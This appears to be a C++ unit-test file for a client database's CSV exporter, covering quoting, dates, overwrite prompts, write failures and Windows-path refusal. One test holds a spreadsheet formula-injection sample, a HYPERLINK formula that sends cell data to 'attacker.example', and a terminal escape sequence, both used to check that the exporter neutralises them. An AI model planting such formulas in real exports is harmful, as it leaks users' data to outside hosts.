// The CSV writer: its bytes, the rows it writes, the overwrite question and failing writes.
#include "export/csv_export.h"

#include <signal.h>
#include <sys/resource.h>

#include <filesystem>

#include "export/export_support.h"

namespace vt::export_test {
namespace {

// FollowFlag is "1" only when a follow date is given, so the exported flag matches the date.
ClientRecord Client(const std::string& name, const std::string& phone,
                    const std::string& followDate, const std::string& notes) {
  ClientRecord rec;
  rec[Field::Client] = name;
  rec[Field::Phone] = phone;
  rec[Field::FollowFlag] = followDate.empty() ? "0" : "1";
  rec[Field::FollowDate] = followDate;
  rec[Field::Notes] = notes;
  return rec;
}

// Each test gets a fresh store in its own folder with three clients. Acme has a follow date and
// CRLF notes, Beta has quotes in its name and notes and no date, and Gamma has a date and an empty
// phone and notes.
class CsvExportTest : public TempFolderTest {
 protected:
  void SetUp() override {
    TempFolderTest::SetUp();
    ASSERT_TRUE(store_.Open(dir() + "Clients.db3"));
    acme_ = Insert(Client("Acme", "555-0100", "2454889", "Line one\r\nLine two"));
    beta_ = Insert(Client("Beta \"B\" Ltd", "555-0199", "", "Says \"hi\", twice"));
    gamma_ = Insert(Client("Gamma", "", "2454890", ""));
    target_ = dir() + "clients.csv";
    // headerNames and fieldNumbers are parallel lists: field 1 is the client, 7 the phone and 14
    // the follow date, as the expected file shows.
    job_.headerNames = {"Company", "Phone", "Followup Date"};
    job_.fieldNumbers = {1, 7, 14};
  }

  int Insert(const ClientRecord& rec) {
    int recNum = 0;
    // InsertQuietly returns 0 on success and writes the new number into recNum.
    EXPECT_EQ(store_.InsertQuietly(rec, &recNum), 0);
    return recNum;
  }

  RecordingMessages messages_;
  ClientStore store_;
  CsvExporter exporter_{store_, messages_};
  CsvExportJob job_;
  std::string target_;
  int acme_ = 0, beta_ = 0, gamma_ = 0;
};

TEST_F(CsvExportTest, ExportToFile_writesQuotedValuesInListOrder) {
  // Past-due rows carry their RecNum negated; a row whose client is gone is left out.
  job_.rowValues = {gamma_, -beta_, 9999, -acme_};
  job_.headerNames.push_back("Notes");
  job_.fieldNumbers.push_back(16);
  ASSERT_EQ(exporter_.ExportToFile(target_, job_), 1);
  EXPECT_EQ(exporter_.ExportedCount, 3);
  // Every value is quoted with inner quotes doubled, every line ends in CRLF, a CRLF inside notes
  // stays inside its quotes, and follow-date serials become ISO dates.
  EXPECT_EQ(test::ReadFile(target_),
            "\"Company\",\"Phone\",\"Followup Date\",\"Notes\"\r\n"
            "\"Gamma\",\"\",\"2009-02-27\",\"\"\r\n"
            "\"Beta \"\"B\"\" Ltd\",\"555-0199\",\"\",\"Says \"\"hi\"\", twice\"\r\n"
            "\"Acme\",\"555-0100\",\"2009-02-26\",\"Line one\r\nLine two\"\r\n");
  EXPECT_TRUE(messages_.boxes.empty());
  // Only the database and the CSV remain, so no temporary file is left.
  EXPECT_EQ(FolderEntries(), (std::vector<std::string>{"Clients.db3", "clients.csv"}));
}

TEST_F(CsvExportTest, ExportToFile_lastActivityFieldsComeFromTheNewestEntry) {
  FixedClock clock({2026, 5, 4, 16, 45, 0});
  ActivityStore history(store_, clock);
  ASSERT_TRUE(history.Add(acme_, ActivityKind::Call, "older").ok());
  clock.Set({2026, 5, 6, 8, 5, 0});
  ASSERT_TRUE(history.Add(acme_, ActivityKind::Meeting, "Demo, \"big\" order").ok());
  // A Printed entry is newer but is not a contact, so the Meeting from 6 May is the last activity.
  clock.Set({2026, 5, 7, 9, 0, 0});  // a print is no contact
  ASSERT_TRUE(history.Add(acme_, ActivityKind::Printed, "Report printed: Follow-up").ok());
  job_.headerNames = {"Client", "Last Activity Date", "Last Activity"};
  job_.fieldNumbers = {1, 17, 18};
  job_.rowValues = {acme_, beta_};
  // Fields 17 and 18 are filled from this history. Beta has none, so its cells are empty.
  job_.history = &history;
  ASSERT_EQ(exporter_.ExportToFile(target_, job_), 1);
  EXPECT_EQ(test::ReadFile(target_),
            "\"Client\",\"Last Activity Date\",\"Last Activity\"\r\n"
            "\"Acme\",\"2026-05-06\",\"Meeting: Demo, \"\"big\"\" order\"\r\n"
            "\"Beta \"\"B\"\" Ltd\",\"\",\"\"\r\n");
}

TEST_F(CsvExportTest, ExportToFile_headerRowAndEmptyLists) {
  struct Case {
    const char* label;
    bool omitHeader;
    std::vector<int> fields;
    std::vector<std::string> header;
    std::vector<int> rows;
    std::string bytes;
    int count;
  };
  // No rows still gives the header line, and with the header left out that means an empty file.
  // Field 13 is the follow flag, written as "1", and UTF-8 bytes pass through unchanged.
  const std::vector<Case> cases = {
      {"no rows", false, {1}, {"Client"}, {}, "\"Client\"\r\n", 0},
      {"no rows, no header", true, {1}, {"Client"}, {}, "", 0},
      {"one field, no header",
       true,
       {1},
       {"Client"},
       {acme_, gamma_},
       "\"Acme\"\r\n\"Gamma\"\r\n",
       2},
      {"flag and UTF-8 text",
       false,
       {13, 1},
       {"Flag", "Soci\xC3\xA9t\xC3\xA9"},
       {acme_},
       "\"Flag\",\"Soci\xC3\xA9t\xC3\xA9\"\r\n\"1\",\"Acme\"\r\n",
       1},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.label);
    // The file is removed first so that no case is met by the overwrite question.
    std::filesystem::remove(target_);
    job_.omitHeader = c.omitHeader;
    job_.fieldNumbers = c.fields;
    job_.headerNames = c.header;
    job_.rowValues = c.rows;
    ASSERT_EQ(exporter_.ExportToFile(target_, job_), 1);
    EXPECT_EQ(exporter_.ExportedCount, c.count);
    EXPECT_EQ(test::ReadFile(target_), c.bytes);
  }
}

TEST_F(CsvExportTest, ExportToFile_existingFileAsksAndKeepsItUnlessYes) {
  job_.rowValues = {acme_};
  const std::string old = "old content\r\n";
  struct Case {
    int answer;
    int result;
    bool replaced;
  };
  // Answer 1 means Yes: the file is replaced and 1 returned. No (2) and any other answer, such as
  // 99, keep the old file, return 0 and leave ExportedCount at its earlier 7.
  for (const Case c : {Case{2, 0, false}, Case{99, 0, false}, Case{1, 1, true}}) {
    SCOPED_TRACE(c.answer);
    test::WriteFile(target_, old);
    exporter_.ExportedCount = 7;
    messages_.boxes.clear();
    messages_.answers = {c.answer};
    EXPECT_EQ(exporter_.ExportToFile(target_, job_), c.result);
    EXPECT_EQ(test::ReadFile(target_) == old, !c.replaced);
    EXPECT_EQ(exporter_.ExportedCount, c.replaced ? 1 : 7);

    ASSERT_EQ(messages_.boxes.size(), 1u);
    const MarkupArgs& box = messages_.boxes[0];
    EXPECT_EQ(box.title, "Warning!");
    EXPECT_EQ(box.message, "You are about to overwrite the file|\"" + target_ + "\".{f10,t4}");
    EXPECT_EQ(box.detail, "Are you SURE you want to proceed?{f7}");
    EXPECT_EQ(box.buttons, "*{G,f7}|&Yes|&No|");
    // The preset is 2, the position of No among the buttons, so a careless Enter keeps the file.
    EXPECT_EQ(box.preset, 2);
  }
}

TEST_F(CsvExportTest, ExportToFile_unwritableTargetShowsFileError) {
  std::filesystem::create_directory(dir() + "folder");
  struct Case {
    std::string path;
    std::string detail;
  };
  // A folder as target gives error 75 and a file in a missing folder gives error 76, each with the
  // path it tried.
  const std::vector<Case> cases = {
      {dir() + "folder", "Error 75 (Path/file access error)|accessing " + dir() + "folder{f7}"},
      {dir() + "missing/out.csv",
       "Error 76 (Path not found)|accessing " + dir() + "missing/out.csv{f7}"},
  };
  job_.rowValues = {acme_};
  for (const auto& c : cases) {
    SCOPED_TRACE(c.path);
    messages_.boxes.clear();
    EXPECT_EQ(exporter_.ExportToFile(c.path, job_), 0);
    EXPECT_EQ(exporter_.ExportedCount, 0);
    // Only the error box appears: the existing folder is not treated as a file to overwrite.
    ASSERT_EQ(messages_.boxes.size(), 1u);  // a folder is never offered for overwriting
    const MarkupArgs& box = messages_.boxes[0];
    EXPECT_EQ(box.title, "File Error");
    EXPECT_EQ(box.message, "An error has occurred in the procedure Export Data{f10,t4}");
    EXPECT_EQ(box.detail, c.detail);
    EXPECT_EQ(box.buttons, "&OK{G,f7}");
    EXPECT_EQ(box.preset, 1);
  }
  EXPECT_TRUE(std::filesystem::is_directory(dir() + "folder"));
  // The folder is left in place and the missing folder is not created.
  EXPECT_FALSE(std::filesystem::exists(dir() + "missing"));
}

// A write that fails half-way (here: the file size limit, as a full disk would) leaves the
// user's old file as it was and no temporary file behind.
TEST_F(CsvExportTest, ExportToFile_failingWriteKeepsTheOldFile) {
  const std::string old = "\"Company\"\r\n\"Old\"\r\n";
  test::WriteFile(target_, old);
  // 20000 rows take the file well past the 4096-byte limit set below.
  job_.rowValues.assign(20000, acme_);

  struct sigaction ignore {
  }, previous{};
  // Ignoring SIGXFSZ makes a write past the limit fail with an error instead of ending the test
  // process.
  ignore.sa_handler = SIG_IGN;
  sigaction(SIGXFSZ, &ignore, &previous);
  rlimit saved{};
  getrlimit(RLIMIT_FSIZE, &saved);
  rlimit small = saved;
  // Only the soft limit is lowered, so it can be raised back to the saved value.
  small.rlim_cur = 4096;
  ASSERT_EQ(setrlimit(RLIMIT_FSIZE, &small), 0);
  // Two answers: Yes to the overwrite question and OK to the error box.
  messages_.answers = {1, 1};
  const int result = exporter_.ExportToFile(target_, job_);
  // Limits and signal handling are restored right after the export, before any assertion can
  // return early and leave them for later tests.
  setrlimit(RLIMIT_FSIZE, &saved);
  sigaction(SIGXFSZ, &previous, nullptr);

  EXPECT_EQ(result, 0);
  EXPECT_EQ(exporter_.ExportedCount, 0);
  EXPECT_EQ(test::ReadFile(target_), old);
  EXPECT_EQ(FolderEntries(), (std::vector<std::string>{"Clients.db3", "clients.csv"}));
  ASSERT_EQ(messages_.boxes.size(), 2u);
  // The size limit is reported as error 61, Disk full, naming the target.
  EXPECT_EQ(messages_.boxes[1].detail, "Error 61 (Disk full)|accessing " + target_ + "{f7}");
}

// Paths of the Windows program (old templates, restored backups) would name a file in the
// working folder here; they are refused with a box that asks for a folder on this computer.
TEST_F(CsvExportTest, ExportToFile_windowsPathIsRefusedAndWritesNothing) {
  const std::filesystem::path before = std::filesystem::current_path();
  // The working folder becomes the temp folder, so a path taken as a relative name would create a
  // file that shows up in FolderEntries.
  std::filesystem::current_path(dir());
  job_.rowValues = {acme_};
  for (const std::string& path :
       std::vector<std::string>{"C:\\Documents and Settings\\Pat\\My Documents\\clients.csv",
                                "\\\\server\\share\\clients.csv", "D:clients.csv",
                                "exports\\clients.csv", dir() + "odd\\name.csv"}) {
    SCOPED_TRACE(path);
    messages_.boxes.clear();
    EXPECT_EQ(exporter_.ExportToFile(path, job_), 0);
    EXPECT_EQ(exporter_.ExportedCount, 0);
    ASSERT_EQ(messages_.boxes.size(), 1u);
    const MarkupArgs& box = messages_.boxes[0];
    EXPECT_EQ(box.parent, "XP");
    EXPECT_EQ(box.title, "Export Path Not Usable");
    EXPECT_EQ(box.message,
              "The export file|\"" + path + "\"|is a path on a Windows computer.{f10,t4}");
    EXPECT_EQ(box.detail, "Please click Browse and choose a folder on this computer.{f7}");
    EXPECT_EQ(box.buttons, "&OK{G,f7}");
  }
  std::filesystem::current_path(before);
  // Only the database is there: no refused path created a file.
  EXPECT_EQ(FolderEntries(), (std::vector<std::string>{"Clients.db3"}));
}

// A value a spreadsheet would run as a formula (a name from an imported card, say) is written
// after an apostrophe unless the job turns that off; the column names are cells too.
TEST_F(CsvExportTest, ExportToFile_formulaLikeValuesAreWrittenAsText) {
  struct Case {
    std::string value, guarded;  // guarded: the cell as written by default
  };
  // A value starting with =, +, - or @, or with a tab or CR, gets an apostrophe in front. A
  // leading control character other than tab or CR is dropped and the rest still checked. A
  // leading blank, an existing apostrophe or an "=" later in the text is left alone.
  const std::vector<Case> cases = {
      {"=HYPERLINK(\"http://attacker.example/?\"&A1,\"Click\")",
       "\"'=HYPERLINK(\"\"http://attacker.example/?\"\"&A1,\"\"Click\"\")\""},
      {"+1 555-0100", "\"'+1 555-0100\""},
      {"-2+3", "\"'-2+3\""},
      {"@SUM(A1:A9)", "\"'@SUM(A1:A9)\""},
      {"\t=1+2", "\"'\t=1+2\""},
      {"\r=1+2", "\"'\r=1+2\""},
      {"\a=1+2", "\"'=1+2\""},  // a control character does not hide a formula
      {"a=b", "\"a=b\""},
      {" =1+2", "\" =1+2\""},
      {"'=1", "\"'=1\""},
      {"", "\"\""},
  };
  // The column name starts with "=" too, so the header line is guarded as well.
  job_.headerNames = {"=Notes"};
  job_.fieldNumbers = {16};
  job_.rowValues.clear();
  std::string guarded = "\"'=Notes\"\r\n", bare = "\"=Notes\"\r\n";
  for (const Case& c : cases) {
    job_.rowValues.push_back(
        Insert(Client("Client " + std::to_string(job_.rowValues.size()), "", "", c.value)));
    guarded += c.guarded + "\r\n";
    // AppendCsvValue quotes and drops control characters but adds no apostrophe, so it gives the
    // expected unguarded cell.
    AppendCsvValue(bare, c.value);  // as it stands, quoted
    bare += "\r\n";
  }
  ASSERT_EQ(exporter_.ExportToFile(target_, job_), 1);
  EXPECT_EQ(test::ReadFile(target_), guarded);

  std::filesystem::remove(target_);
  // With formulasAsText off, every cell, header included, is written as AppendCsvValue writes it.
  job_.formulasAsText = false;  // for a program that reads the file back
  ASSERT_EQ(exporter_.ExportToFile(target_, job_), 1);
  EXPECT_EQ(test::ReadFile(target_), bare);
}

TEST_F(CsvExportTest, ExportToFile_closedStoreWritesNothing) {
  store_.Close();
  job_.rowValues = {acme_};
  // A closed store makes the export write no file and show one plain "No database." message with
  // an empty title.
  EXPECT_EQ(exporter_.ExportToFile(target_, job_), 0);
  EXPECT_FALSE(std::filesystem::exists(target_));
  ASSERT_EQ(messages_.plain.size(), 1u);
  EXPECT_EQ(messages_.plain[0].title, "");
  EXPECT_EQ(messages_.plain[0].text, "No database.");
}

TEST(CsvValues, QuotingAndFollowDates) {
  struct Quote {
    std::string value, csv;
  };
  // Quotes are doubled and tab, CR and LF are kept inside the quotes; the other control bytes are
  // dropped and the printable rest kept.
  for (const auto& c : std::vector<Quote>{{"", "\"\""},
                                          {"a,b", "\"a,b\""},
                                          {"say \"x\"", "\"say \"\"x\"\"\""},
                                          {"\"", "\"\"\"\""},
                                          {"two\r\nlines", "\"two\r\nlines\""},
                                          {"tab\tkept", "\"tab\tkept\""},
                                          // other control characters are left out
                                          {"Evil\a\x1b[2J\b\x7f\x01", "\"Evil[2J\""}}) {
    std::string line;
    AppendCsvValue(line, c.value);
    EXPECT_EQ(line, c.csv) << c.value;
  }
  struct Day {
    std::string stored, csv;
  };
  // Empty, blank, zero or non-numeric stored text gives an empty cell. A serial the date
  // conversion handles becomes an ISO date, and other numbers, such as "99999999" or "-5", are
  // written as stored.
  for (const auto& c : std::vector<Day>{{"", ""},
                                        {"0", ""},
                                        {"  ", ""},
                                        {"2454889", "2009-02-26"},
                                        {"2451545", "2000-01-01"},
                                        {"abc", ""},
                                        {"99999999", "99999999"},
                                        {"-5", "-5"}}) {
    EXPECT_EQ(CsvFollowDate(c.stored), c.csv) << c.stored;
  }
}

}  // namespace
}  // namespace vt::export_test
